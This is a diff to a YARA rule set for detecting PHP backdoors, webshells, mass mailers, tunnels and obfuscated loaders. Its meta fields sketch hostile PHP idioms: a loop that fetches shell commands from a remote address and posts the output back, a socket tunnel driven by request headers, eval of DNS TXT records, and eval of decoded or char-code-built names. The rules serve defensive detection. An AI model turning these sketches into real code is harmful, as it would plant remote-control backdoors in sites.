@@ -1072,7 +1072,8 @@ rule php_mass_mailer : php mailer
         parttern = "explode($_POST[list]) + loop + mail($to, ...) with sender/From taken from the request"
         decode = 0
     strings:
-        $mail = /\bmail\s{0,3}\(\s{0,3}(@?\$|trim\s{0,3}\(\s{0,3}\$)/ nocase
+        // mail(), or imap_mail() which takes the same (to, subject, body, headers)
+        $mail = /\b(imap_)?mail\s{0,3}\(\s{0,3}(@?\$|trim\s{0,3}\(\s{0,3}\$)/ nocase
         $list = /\bexplode\s{0,3}\([^;]{1,20}(\$_POST|\$_GET|\$_REQUEST)\s{0,3}\[/ nocase
         $list2 = /(\$_POST|\$_GET|\$_REQUEST)\s{0,3}\[\s{0,3}["'](emails?|email_?list|mail_?list|maillist|list|lista|recipients?|to|targets?)["']/ nocase
         $split = /\b(explode|preg_split|split)\s{0,3}\(/ nocase
@@ -1283,8 +1284,13 @@ rule php_wordpress_admin_backdoor : php backdoor
         // an account with a password written into the code, made when a request or a hook asks
         $lit = /wp_create_user\s{0,3}\(\s{0,3}(["'][^"'\r\n]{1,40}["']|\$\w{1,30})\s{0,3},\s{0,3}["'][^"'\r\n]{1,60}["']/ nocase
         $hook = /add_action\s{0,3}\(\s{0,3}["'](init|wp_loaded|wp_head|wp_footer|plugins_loaded|template_redirect|admin_init)["']/ nocase
+        // a loose script that boots the site on its own, makes the account and removes itself
+        // (the installer and WP-CLI do not)
+        $bootcreate = /\b(require|include)(_once)?\s{0,3}\(?[^;\r\n]{0,60}wp-load\.php["'][^\x00]{0,1000}wp_(create|insert)_user\s{0,3}\(/ nocase
+        $selfdel = /\bunlink\s{0,3}\(\s{0,3}(__FILE__|\$_SERVER\s{0,3}\[\s{0,3}["']SCRIPT_FILENAME["'])/ nocase
     condition:
-        php_source and $r and ($c or ($lit and (php_request_input or $hook) and filesize < 64KB))
+        php_source and $r and ($c or ($lit and (php_request_input or $hook) and filesize < 64KB) or
+         ($bootcreate and $selfdel and filesize < 32KB))
 }
 
 /*
@@ -1435,7 +1441,7 @@ rule php_fetch_chmod_run : php dropper
         // literals, so the set pays no pattern check for every URL in a file)
         $tmp = /["']\/(tmp|var\/tmp|dev\/shm)\/[^"'\r\n]{1,60}["']/
         $bg = /\bnohup\s|\bsetsid\s|>\s{0,2}\/dev\/null\s{0,3}2>&1\s{0,3}&/
-        $save = /\b(file_put_contents|fwrite|fputs|copy)\s{0,3}\(/
+        $save = /\b(file_put_contents|fwrite|fputs|copy|stream_copy_to_stream)\s{0,3}\(/
     condition:
         // a program a web page downloads and starts is a bot or miner, whatever it is named;
         // updaters and installers keep their downloads in the application's own folders
@@ -2329,7 +2335,7 @@ rule php_loop_mailer : php mailer
         parttern = "foreach/for over a posted or uploaded list { mail($to, $_POST[subject], $_POST[body], 'From: ' . $_POST[from]) }"
         decode = 0
     strings:
-        $mail = /([^>:\w$]mail|\bmb_send_mail)\s{0,3}\(\s{0,3}(@?\$|trim\s{0,3}\()/
+        $mail = /([^>:\w$]mail|\bmb_send_mail|\bimap_mail)\s{0,3}\(\s{0,3}(@?\$|trim\s{0,3}\()/
         // the request array under another name, its elements the sender and the list
         $alias = /(\$_POST;|\$_GET;|\$_REQUEST;)[^\x00]{0,600}\b(explode|preg_split)\s{0,3}\([^;\r\n]{0,50}\$\w{1,30}\s{0,3}\[\s{0,3}["']/
         $fromel = /From:[^;\r\n]{0,40}["']\s{0,3}\.\s{0,3}(\w{2,20}\s{0,3}\(\s{0,3})?\$\w{1,30}\s{0,3}\[/
@@ -3127,6 +3133,210 @@ rule php_callback_closure_sink : php oneliner
         $cb = /\b(spl_autoload_register|set_error_handler|set_exception_handler|register_shutdown_function|register_tick_function|header_register_callback|ob_start|iterator_apply|array_map|array_walk|array_walk_recursive|array_filter|array_reduce|usort|uasort|uksort|preg_replace_callback|preg_replace_callback_array|mb_ereg_replace_callback)\s{0,3}\([^;]{0,120}\bfunction\s{0,3}\(\s{0,3}([\w?]{1,20}\s{1,3})?&?\$\w{1,30}[^)]{0,60}\)\s{0,3}(use\s{0,3}\([^)]{0,60}\)\s{0,3})?(:\s{0,3}\??\w{1,10}\s{0,3})?\{[^}]{0,200}(\b(eval|assert|system|passthru|shell_exec|popen|proc_open)\s{0,3}\([^;]{0,80}\$\w|`\{?\$\w)/
     condition:
         php_source and filesize < 256KB and $cb and (php_request_input or php_form_input)
+}
+
+/*
+ * A task loop fed from a remote address: a page that keeps running after the visitor leaves,
+ * fetches a command from a fixed URL, runs it and posts the output back (a bot's poller). Queue
+ * workers run from the command line and do not fetch shell commands over HTTP.
+ */
+rule php_remote_task_runner : php backdoor
+{
+    meta:
+        description = "PHP后门：循环从远程地址取命令执行并回传结果"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "backdoor"
+        parttern = "ignore_user_abort(1); while (1) { $t = file_get_contents($c2 . 'task'); $o = shell_exec($t); file_get_contents($c2 . 'result', 0, stream_context_create([... 'POST' ... $o])); sleep(30); }"
+        decode = 0
+    strings:
+        $detach = /\b(ignore_user_abort\s{0,3}\(\s{0,3}(1|true)|set_time_limit\s{0,3}\(\s{0,3}0\s{0,3}\))/ nocase
+        $loop1 = /\bwhile\s{0,3}\(\s{0,3}(true|1)\s{0,3}\)/ nocase
+        $loop2 = "for(;;)"
+        $loop3 = "for (;;)"
+        $sleep = /\b(u?sleep)\s{0,3}\(/
+        // the answer of a URL kept in a variable, and within one loop body a command made of a
+        // variable (or its decoding); one string keyed on the fetch
+        $fetchrun = /\$\w{1,30}\s{0,3}=\s{0,3}@?(curl_exec\s{0,3}\(|file_get_contents\s{0,3}\(\s{0,3}(["'](https?|ftp):\/\/|\$\w{1,30}\s{0,3}[.,)]))[^\x00]{0,400}\b(system|exec|shell_exec|passthru|popen|proc_open)\s{0,3}\(\s{0,3}(base64_decode\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3}|gzinflate\s{0,3}\(\s{0,3}|str_rot13\s{0,3}\(\s{0,3})?\$\w{1,30}\s{0,3}[.,)]/
+        // the output sent back
+        $post = /\bstream_context_create\s{0,3}\(|CURLOPT_POSTFIELDS/
+        $cli = /\bPHP_SAPI\b|php_sapi_name\s{0,3}\(|\$argv\b/
+    condition:
+        php_source and filesize < 32KB and $detach and (1 of ($loop*)) and $sleep and $fetchrun and $post and not $cli
+}
+
+/*
+ * TCP over HTTP: a page that opens a connection to a host and port the request names (in headers
+ * or parameters) and relays the request body to it and the answer back. Tunnel tools reach an
+ * internal network through the web server this way; an application's API proxy talks to a fixed
+ * upstream, usually with curl.
+ */
+rule php_http_socket_tunnel : php tunnel
+{
+    meta:
+        description = "PHP隧道后门：按请求指定的主机端口建立连接并转发请求体"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "tunnel"
+        parttern = "$h = $_SERVER['HTTP_X_HOST']; $s = fsockopen($h, $p); fwrite($s, file_get_contents('php://input')); echo fread($s, ..)"
+        decode = 0
+    strings:
+        // a connection to a host held in a variable
+        $conn = /\b(fsockopen|pfsockopen|stream_socket_client)\s{0,3}\(\s{0,3}@?(\$\w{1,30}\s{0,3}[,.)]|["'](tcp|ssl|tls):\/\/\{?\$\w{1,30}|["']\{?\$\w{1,30})|\bsocket_connect\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3},\s{0,3}\$\w{1,30}/
+        // the host or port taken from the request
+        $reqhost = /\$\w{1,30}\s{0,3}=\s{0,3}(\(int\)\s{0,3}\(?\s{0,3}|intval\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3}|base64_decode\s{0,3}\(\s{0,3})?(\$_SERVER\s{0,3}\[\s{0,3}["']HTTP_X_|\$_GET\s{0,3}\[|\$_POST\s{0,3}\[|\$_REQUEST\s{0,3}\[|\$_COOKIE\s{0,3}\[|\$headers?\s{0,3}\[)/
+        $body = "php://input"
+        $write = /\b(fwrite|fputs|socket_write|socket_send|stream_socket_sendto)\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3},/
+        $read = /\b(fread|fgets|stream_get_contents|socket_read|socket_recv)\s{0,3}\(\s{0,3}\$\w{1,30}/
+    condition:
+        php_source and filesize < 24KB and $conn and #reqhost >= 2 and $body and $write and $read
+}
+
+/*
+ * Code kept in DNS TXT records and evaluated: the page asks a name server for the payload, so
+ * no URL or file of the code is ever seen on the host. Domain checks read TXT records and
+ * compare them; they do not evaluate them.
+ */
+rule php_dns_record_eval : php loader
+{
+    meta:
+        description = "PHP后门：从DNS TXT记录取得代码并执行"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "loader"
+        parttern = "$r = dns_get_record('p1.example.org', DNS_TXT); eval(gzinflate(base64_decode($r[0]['txt'])))"
+        decode = 0
+    strings:
+        // the lookup, then within a few statements a variable evaluated (one string keyed on the
+        // rare function name, so eval and assert are not atoms of their own)
+        $dnsrun = /\bdns_get_record\s{0,3}\([^;]{1,80}DNS_TXT[^\x00]{0,600}[;{}\n]\s{0,20}@?(eval\s{0,3}\(|assert\s{0,3}\(|create_function\s{0,3}\(\s{0,3}(''|"")\s{0,3},)\s{0,3}[^;]{0,80}\$\w/ nocase
+    condition:
+        php_source and filesize < 32KB and $dnsrun
+}
+
+/*
+ * Code hidden as UTF-7 (or UTF-16) text and turned back into PHP by a charset conversion just
+ * before it is evaluated. IMAP mailbox names use the charset "UTF7-IMAP", which this does not
+ * name.
+ */
+rule php_charset_layer_eval : php encoder
+{
+    meta:
+        description = "PHP后门：以UTF-7等字符集转换还原代码后执行"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "$c = mb_convert_encoding('+AGkAZg...-', 'UTF-8', 'UTF-7'); eval($c);"
+        decode = 0
+    strings:
+        // the conversion from UTF-7 or UTF-16 (each string keyed on the conversion's own name, so
+        // eval and assert are not atoms of their own): evaluated straight, or through the
+        // variable a few statements on
+        $runconv = /\b(eval|assert)\s{0,3}\(\s{0,3}mb_convert_encoding\s{0,3}\([^;]{1,400},\s{0,3}["']UTF-?8["']\s{0,3},\s{0,3}["'](UTF-?7|UTF-?16(LE|BE)?|UCS-?2(LE|BE)?)["']/ nocase
+        $convrun = /\b(mb_convert_encoding\s{0,3}\([^;]{1,400},\s{0,3}["']UTF-?8["']\s{0,3},\s{0,3}["'](UTF-?7|UTF-?16(LE|BE)?|UCS-?2(LE|BE)?)["']|iconv\s{0,3}\(\s{0,3}["'](UTF-?7|UTF-?16(LE|BE)?|UCS-?2(LE|BE)?)["']\s{0,3},)[^\x00]{0,500}[;{}\n]\s{0,20}@?(eval|assert)\s{0,3}\(\s{0,3}\$\w/ nocase
+    condition:
+        php_source and filesize < 64KB and ($runconv or $convrun)
+}
+
+/*
+ * A hand-written character decoder whose result is evaluated: a function shifting or xoring
+ * every byte of a string (chr(ord($s[$i]) - 3)) and eval() of that function applied to a
+ * string. Cipher helpers of applications return their text; they do not run it.
+ */
+rule php_char_shift_decoder_eval : php encoder
+{
+    meta:
+        description = "PHP后门：自定义字符移位/异或解码后执行"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "function d($s){for(..)$o.=chr(ord($s[$i])-3);return $o;} eval(d('v|vwhp+...'));"
+        decode = 0
+    strings:
+        // the shifting helper, then (after its definition) eval of a function applied to a literal
+        // or a variable; one string keyed on chr(ord(, so eval and assert are not atoms of their own
+        $shiftrun = /chr\((\(|\s)?ord\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3}(\[|\{)\s{0,3}\$\w{1,30}\s{0,3}(\]|\})\s{0,3}\)\s{0,3}(-|\+|\^)\s{0,3}(\d{1,3}|\$\w{1,30}|ord\s{0,3}\()[^\x00]{0,1500}[;{}\n]\s{0,20}@?(eval|assert)\s{0,3}\(\s{0,3}@?[A-Za-z_]\w{0,30}\s{0,3}\(\s{0,3}(\$\w{1,30}|["'][^"'\r\n]{8})/
+    condition:
+        php_source and filesize < 64KB and $shiftrun
+}
+
+/*
+ * A function or superglobal name assembled by sprintf from character codes ('%c%c%c%c%c%c',
+ * 115, 121, ...) or vsprintf from fragments, then called or read: the name never appears as
+ * text.
+ */
+rule php_sprintf_built_name : php encoder
+{
+    meta:
+        description = "PHP后门：用sprintf字符码拼出函数名后调用"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "$f = sprintf('%c%c%c%c%c%c', 115, 121, 115, 116, 101, 109); $f($_POST['x']);"
+        decode = 0
+    strings:
+        // five or more character codes in one sprintf, the first a lower-case letter or '_' and the
+        // second a letter (binary headers such as 'RIFF' start upper-case)
+        $codes = /\$\w{1,30}\s{0,3}=\s{0,3}v?sprintf\s{0,3}\(\s{0,3}["'](%c){5,12}["']\s{0,3},\s{0,3}(\[|array\s{0,3}\()?\s{0,3}(9[5-9]|1[01]\d|12[0-2])\s{0,3},\s{0,3}(6[5-9]|[7-8]\d|9[0-9]|1[01]\d|12[0-2])\s{0,3},/
+        // a name cut into fragments and joined by vsprintf
+        $frags = /\$\w{1,30}\s{0,3}=\s{0,3}vsprintf\s{0,3}\(\s{0,3}["'](%s){2,8}["']\s{0,3},\s{0,3}(\[|array\s{0,3}\()\s{0,3}["'][a-z_]{1,4}["']\s{0,3},\s{0,3}["'][a-z_]{1,4}["']/ nocase
+        $hdr = /\$_SERVER\s{0,3}\[\s{0,3}["']HTTP_/
+    condition:
+        php_source and filesize < 16KB and ($codes or $frags) and
+        (php_request_input or $hdr or #codes >= 2)
+}
+
+/*
+ * An obfuscator's name table: $GLOBALS['_1739_'] = Array(base64_decode('...'), ...) and calls of
+ * its entries, $GLOBALS['_1739_'][1]($x). The table hides which functions the file calls; with
+ * request input in the same file it is a backdoor, alone it is an encoded script worth a look.
+ */
+rule php_globals_name_table : php encoder
+{
+    meta:
+        description = "PHP后门：GLOBALS函数名表(base64)混淆，表项被当作函数调用请求参数"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "$GLOBALS['_1739_']=Array(base64_decode('c3lzdGVt'),...); $_0=$_REQUEST[..]; $GLOBALS['_1739_'][1]($_0);"
+        decode = 0
+    strings:
+        $table = /\$GLOBALS\s{0,3}\[\s{0,3}["']_{1,3}[0-9]{2,8}_{0,3}["']\s{0,3}\]\s{0,3}=\s{0,3}(Array|array)\s{0,3}\(\s{0,3}(base64_decode|str_rot13|strrev|gzinflate)\s{0,3}\(/
+        $call = /\$GLOBALS\s{0,3}\[\s{0,3}["']_{1,3}[0-9]{2,8}_{0,3}["']\s{0,3}\]\s{0,3}\[\s{0,3}\d{1,4}\s{0,3}\]\s{0,3}\(/
+    condition:
+        php_source and filesize < 256KB and $table and $call and php_request_input
+}
+
+rule php_globals_name_table_plain : php encoder
+{
+    meta:
+        description = "疑似PHP混淆脚本：GLOBALS函数名表(base64)，表项被当作函数调用"
+        handle = 0
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "$GLOBALS['_1739_']=Array(base64_decode('...'),...); $GLOBALS['_1739_'][0](...)"
+        decode = 0
+    strings:
+        $table = /\$GLOBALS\s{0,3}\[\s{0,3}["']_{1,3}[0-9]{2,8}_{0,3}["']\s{0,3}\]\s{0,3}=\s{0,3}(Array|array)\s{0,3}\(\s{0,3}(base64_decode|str_rot13|strrev|gzinflate)\s{0,3}\(/
+        $call = /\$GLOBALS\s{0,3}\[\s{0,3}["']_{1,3}[0-9]{2,8}_{0,3}["']\s{0,3}\]\s{0,3}\[\s{0,3}\d{1,4}\s{0,3}\]\s{0,3}\(/
+    condition:
+        php_source and filesize < 256KB and $table and #call >= 2
 }
 
 rule php_decoded_request_function : php decoded
